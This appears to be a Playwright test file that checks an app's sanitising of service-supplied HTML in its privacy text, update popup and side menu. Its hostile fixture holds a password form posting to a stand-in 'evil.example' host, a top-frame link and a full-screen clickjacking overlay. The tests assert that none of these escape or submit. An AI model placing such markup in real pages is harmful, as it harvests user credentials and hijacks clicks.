import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { recordOutsideOpens } from './outsideOpens';

/**
 * Service markup that carries a form, a link to another host and a layer
 * over the whole screen, in the three places the service writes markup: the
 * privacy text, a popup (the version notice) and a fragment (the left menu).
 * Nothing of it leaves the app, and nothing of it covers the app.
 */

const HOSTILE = [
  '<p class="m-text">服务文本</p>',
  '<form class="m-form" action="https://evil.example/steal" method="post"><input class="m-pass" name="password" type="password" placeholder="服务密码"><button class="m-send" type="submit" formaction="https://evil.example/steal2">提交</button></form>',
  '<a class="m-link" href="https://evil.example/login" target="_top">详情</a>',
  '<div class="m-layer" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgb(255,0,0)">遮罩</div>',
].join('');

/** Records what the app opens outside itself and every request to the other host, from any page of the browser. */
async function watch(page: Page) {
  const opened = await recordOutsideOpens(page);
  const outside: string[] = [];
  page.context().on('request', (r) => {
    if (r.url().includes('evil.example')) outside.push(r.url());
  });
  return { outside, opened };
}

/** The layer lies inside the markup's box, and the app's control is what a tap on it reaches. */
async function expectContained(page: Page, box: string, control: string) {
  const layer = await page.locator(`${box} .m-layer`).boundingBox();
  const frame = await page.locator(box).boundingBox();
  expect(layer && frame).toBeTruthy();
  expect(layer!.y).toBeGreaterThanOrEqual(frame!.y - 1);
  expect(layer!.y + layer!.height).toBeLessThanOrEqual(frame!.y + frame!.height + 1);
  expect(layer!.x + layer!.width).toBeLessThanOrEqual(frame!.x + frame!.width + 1);
  const reached = await page.locator(control).evaluate((el) => {
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !!hit && (hit === el || el.contains(hit));
  });
  expect(reached).toBe(true);
}

test('the privacy text keeps no form, cannot cover the buttons, and its link opens outside the app', async ({ app, dev, page }) => {
  dev.world.agreements.find((a) => a.agreementCode === 'privacy')!.parsingAgreementContent = HOSTILE;
  const { outside, opened } = await watch(page);
  await app.open('index.html');
  const content = page.locator('#privacy-content');
  await expect(content.locator('.m-text')).toHaveText('服务文本');
  expect(await content.locator('form, input, button, textarea, select').count()).toBe(0);
  await expectContained(page, '#privacy-content', '#privacy-agree');
  await expectContained(page, '#privacy-content', '#privacy-refuse');

  const here = page.url();
  await content.locator('.m-link').click();
  await expect.poll(opened).toEqual(['https://evil.example/login']);
  expect(page.url()).toBe(here);

  await page.getByRole('button', { name: '同意' }).click();
  await expect(page).toHaveURL(/start\.html/);
  expect(await page.evaluate(() => localStorage.getItem('initializedPrivacy'))).toBe('true');
  expect(outside).toEqual([]);
});

test('a popup of the service keeps no form, cannot cover its buttons, and its link opens outside the app', async ({ app, dev, page }) => {
  dev.serveContent('/app/version/android.json', JSON.stringify({ version: '2.24.0', title: '发现新版本', template: HOSTILE, path: 'https://download.example.com/app.apk' }));
  const { outside, opened } = await watch(page);
  await app.seedInstalled();
  await app.open('start.html');
  const popup = page.locator('.app-popup', { has: page.locator('.popup-head', { hasText: '发现新版本' }) });
  await expect(popup.locator('.m-text')).toHaveText('服务文本');
  expect(await popup.locator('.popup-msg').locator('form, input, button, textarea, select').count()).toBe(0);
  await expectContained(page, '.app-popup .popup-msg', '.app-popup .popup-ok');

  const here = page.url();
  await popup.locator('.m-link').click();
  await expect.poll(opened).toEqual(['https://evil.example/login']);
  expect(page.url()).toBe(here);
  await popup.getByRole('button', { name: '取消' }).click();
  await expect(popup).toBeHidden();
  expect(outside).toEqual([]);
});

test('a fragment keeps its controls but sends them nowhere, stays in its box, and its link opens outside the app', async ({ app, dev, page }) => {
  dev.serveContent('/app/common/leftmenu-v3.html', `<div class="test-menu">${HOSTILE}</div>`);
  const { outside, opened } = await watch(page);
  await app.seedInstalled();
  await app.open('start.html');
  await page.getByRole('button', { name: '菜单' }).click();
  const menu = page.locator('.side-menu-left .webhtml');
  await expect(menu.locator('.m-text')).toHaveText('服务文本');
  expect(await menu.locator('form').count()).toBe(0);
  expect(await menu.locator('.m-send').getAttribute('formaction')).toBeNull();
  await expectContained(page, '.side-menu-left .webhtml', '.side-menu-left .m-link');

  const here = page.url();
  await menu.locator('.m-pass').fill('123456');
  await menu.locator('.m-pass').press('Enter');
  await menu.locator('.m-send').click();
  await menu.locator('.m-link').click();
  await expect.poll(opened).toEqual(['https://evil.example/login']);
  await page.waitForTimeout(300);
  expect(page.url()).toBe(here);
  expect(outside).toEqual([]);
});
